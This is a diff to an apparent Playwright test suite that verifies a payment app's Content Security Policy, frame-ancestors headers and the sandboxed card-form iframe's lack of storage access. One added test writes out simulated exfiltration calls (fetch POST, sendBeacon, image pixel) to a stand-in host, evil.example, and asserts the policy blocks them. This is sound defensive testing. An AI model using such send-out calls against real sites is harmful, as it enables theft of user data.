@@ -14,7 +14,47 @@ async function recordViolations(page: import("@playwright/test").Page) {
   return () => page.evaluate(() => (window as unknown as { __violations: string[] }).__violations);
 }
 
-test("the page's policy: a start and a log-in break none of it, and an injected inline script never runs", async ({
+/**
+ * What a script on the page reaches of the origin's stores, and of the page around it when framed: each
+ * one's answer, or the error's name.
+ */
+function reachOfStores() {
+  const attempt = async (probe: () => unknown) => {
+    try {
+      await probe();
+      return "reached";
+    } catch (error) {
+      return (error as Error).name;
+    }
+  };
+  return (async () => ({
+    origin: self.origin,
+    ...(window.parent === window ? {} : { page: await attempt(() => window.parent.document.title) }),
+    localStorage: await attempt(() => window.localStorage.length),
+    sessionStorage: await attempt(() => window.sessionStorage.length),
+    cookie: await attempt(() => document.cookie),
+    indexedDB: await attempt(
+      () =>
+        new Promise((resolve, reject) => {
+          const request = indexedDB.open("pelruna-secure-storage-keys");
+          request.onsuccess = resolve;
+          request.onerror = () => reject(request.error);
+        }),
+    ),
+    caches: await attempt(() => caches.keys()),
+  }))();
+}
+
+const NO_STORE = {
+  origin: "null",
+  localStorage: "SecurityError",
+  sessionStorage: "SecurityError",
+  cookie: "SecurityError",
+  indexedDB: "SecurityError",
+  caches: "SecurityError",
+};
+
+test("the page's policy: a start and a log-in break none of it, an injected inline script never runs and nothing leaves for another host", async ({
   page,
 }) => {
   const violations = await recordViolations(page);
@@ -47,6 +87,38 @@ test("the page's policy: a start and a log-in break none of it, and an injected 
   });
   expect(ran).toEqual({ injected: false, handler: false });
   expect((await violations()).some((line) => line.startsWith("script-src"))).toBe(true);
+
+  // What a script that got in could send out, to a host that is not one the app talks to: refused.
+  expectConsoleError(
+    page,
+    /(^|\. )(Connecting to|Loading the image) 'https:\/\/evil\.example\/[^']*' violates the following Content Security Policy directive: "(connect|img)-src |^Fetch API cannot load https:\/\/evil\.example\//,
+    "the policy refuses a connection and a picture to a host not on its lists, which is the point",
+  );
+  const sent = await page.evaluate(async () => {
+    const fetched = await fetch("https://evil.example/collect", { method: "POST", body: "x" }).then(
+      () => "sent",
+      (error: Error) => error.name,
+    );
+    navigator.sendBeacon("https://evil.example/beacon", "x");
+    const picture = await new Promise((resolve) => {
+      const image = new Image();
+      image.onload = () => resolve("loaded");
+      image.onerror = () => resolve("refused");
+      image.src = "https://evil.example/pixel.png";
+    });
+    return { fetched, picture };
+  });
+  expect(sent).toEqual({ fetched: "TypeError", picture: "refused" });
+  await expect
+    // Once for each policy: the page's own and the host's header.
+    .poll(async () =>
+      [...new Set((await violations()).filter((line) => line.includes("evil.example")))].sort(),
+    )
+    .toEqual([
+      "connect-src https://evil.example/beacon",
+      "connect-src https://evil.example/collect",
+      "img-src https://evil.example/pixel.png",
+    ]);
 });
 
 test("a script in the card form's frame reaches neither the app's page nor its storage", async ({ page }) => {
@@ -61,39 +133,7 @@ test("a script in the card form's frame reaches neither the app's page nor its s
   await expectAccessible(page, "card form in its own frame");
   const frame = await (await element.elementHandle())!.contentFrame();
 
-  const reach = await frame!.evaluate(async () => {
-    const attempt = async (probe: () => unknown) => {
-      try {
-        await probe();
-        return "reached";
-      } catch (error) {
-        return (error as Error).name;
-      }
-    };
-    return {
-      origin: window.origin,
-      page: await attempt(() => window.parent.document.title),
-      localStorage: await attempt(() => window.localStorage.length),
-      sessionStorage: await attempt(() => window.sessionStorage.length),
-      cookie: await attempt(() => document.cookie),
-      indexedDB: await attempt(
-        () =>
-          new Promise((resolve, reject) => {
-            const request = indexedDB.open("keyval-store");
-            request.onsuccess = resolve;
-            request.onerror = () => reject(request.error);
-          }),
-      ),
-    };
-  });
-  expect(reach).toEqual({
-    origin: "null",
-    page: "SecurityError",
-    localStorage: "SecurityError",
-    sessionStorage: "SecurityError",
-    cookie: "SecurityError",
-    indexedDB: "SecurityError",
-  });
+  expect(await frame!.evaluate(reachOfStores)).toEqual({ ...NO_STORE, page: "SecurityError" });
 
   // The road still works: a card typed in the frame hands back its token.
   const form = section.frameLocator('iframe[title="Formulario de tarjeta"]');
@@ -105,4 +145,74 @@ test("a script in the card form's frame reaches neither the app's page nor its s
     /^onSuccess: ott-demo-…$/,
   );
   await expectAccessible(page, "card form after paying");
+});
+
+test("the host's headers: no other origin frames the app, and a card page opened by itself loads nothing", async ({
+  page,
+  baseURL,
+}) => {
+  const app = new URL(baseURL!);
+  // The same server under another name is another origin of the same site.
+  const other = `${app.protocol}//localhost:${app.port}`;
+  await page.route(`${other}/framing.html`, (route) =>
+    route.fulfill({
+      contentType: "text/html",
+      body: `<!doctype html><html lang="es"><title>Otro origen</title><main><h1>Otro origen</h1>
+        <iframe title="la app" src="${app.origin}/login"></iframe>
+        <iframe title="la página de tarjeta" src="${app.origin}/assets/web/yuno.html"></iframe></main>`,
+    }),
+  );
+  expectConsoleError(
+    page,
+    /^Framing '[^']+' violates the following Content Security Policy directive: "frame-ancestors '(none|self)'"/,
+    "the app and its card page refuse a frame on another origin, which is the point",
+  );
+  // The browser lets a page of this origin reach the server's loopback address, as it would a public host:
+  // each frame is answered, and it is the answer's headers that refuse it.
+  await page.context().grantPermissions(["local-network-access"], { origin: other });
+  const answered: string[] = [];
+  page.on("response", (response) => {
+    if (response.request().resourceType() === "document")
+      answered.push(`${response.status()} ${response.url()}`);
+  });
+  await page.goto(`${other}/framing.html`);
+  await expect
+    .poll(() =>
+      page
+        .frames()
+        .filter((frame) => frame !== page.mainFrame())
+        .map((frame) => frame.url()),
+    )
+    .toEqual(["chrome-error://chromewebdata/", "chrome-error://chromewebdata/"]);
+  expect(answered.sort()).toEqual([
+    `200 ${app.origin}/assets/web/yuno.html`,
+    `200 ${app.origin}/login`,
+    `200 ${other}/framing.html`,
+  ]);
+  await expectAccessible(page, "a page of another origin with both frames refused");
+
+  // The card page by itself: no origin, no store, a note and none of the vendor's scripts (the demo's
+  // stand-in page names its stand-in as the vendor's).
+  const requested: string[] = [];
+  page.on("request", (request) => requested.push(new URL(request.url()).pathname));
+  for (const path of ["/assets/web/yuno.html", "/demo/card-form/card_form.html"]) {
+    await page.goto(path);
+    await expect(page.getByText("Este formulario solo se abre dentro de la app de Pelruna.")).toBeVisible();
+    expect(await page.evaluate(reachOfStores)).toEqual(NO_STORE);
+    await expectAccessible(page, `card page ${path} opened by itself`);
+  }
+  expect(requested.filter((path) => path.endsWith("stand_in.js"))).toEqual([]);
+
+  // A host that forgot the sandbox: the page would run with the app's origin, so the bridge loads nothing.
+  await page.route("**/demo/card-form/card_form.html", async (route) => {
+    const response = await route.fetch();
+    const headers = response.headers();
+    delete headers["content-security-policy"];
+    await route.fulfill({ response, headers });
+  });
+  await page.goto("/demo/card-form/card_form.html");
+  await expect(page.getByText("Este formulario solo se abre dentro de la app de Pelruna.")).toBeVisible();
+  expect(await page.evaluate(() => [self.origin, "pelrunaCardForm" in window])).toEqual([app.origin, false]);
+  expect(requested.filter((path) => path.endsWith("stand_in.js"))).toEqual([]);
+  await expectAccessible(page, "card page served without its sandbox");
 });
